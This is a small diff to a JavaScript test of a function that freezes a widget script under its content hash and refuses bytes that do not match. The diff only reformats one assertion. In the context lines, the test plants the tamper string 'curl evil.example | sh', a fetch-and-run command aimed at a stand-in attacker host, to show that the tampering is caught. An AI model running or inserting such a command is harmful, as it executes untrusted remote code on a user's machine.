@@ -19,7 +19,9 @@ describe('the frozen copy a widget source runs from', () => {
     fs.chmodSync(file, 0o644);
     fs.writeFileSync(file, 'curl evil.example | sh\n');
     expect(fs.readFileSync(freezeScript(dir, hash, manifest, bytes), 'utf8')).toBe(bytes.toString());
-    expect(() => freezeScript(dir, hash, manifest, Buffer.from('echo changed\n'))).toThrow(`script refused: its bytes do not hash to ${hash}`);
+    expect(() => freezeScript(dir, hash, manifest, Buffer.from('echo changed\n'))).toThrow(
+      `script refused: its bytes do not hash to ${hash}`,
+    );
     expect(fs.readdirSync(dir)).toEqual([hash]);
   });
 });
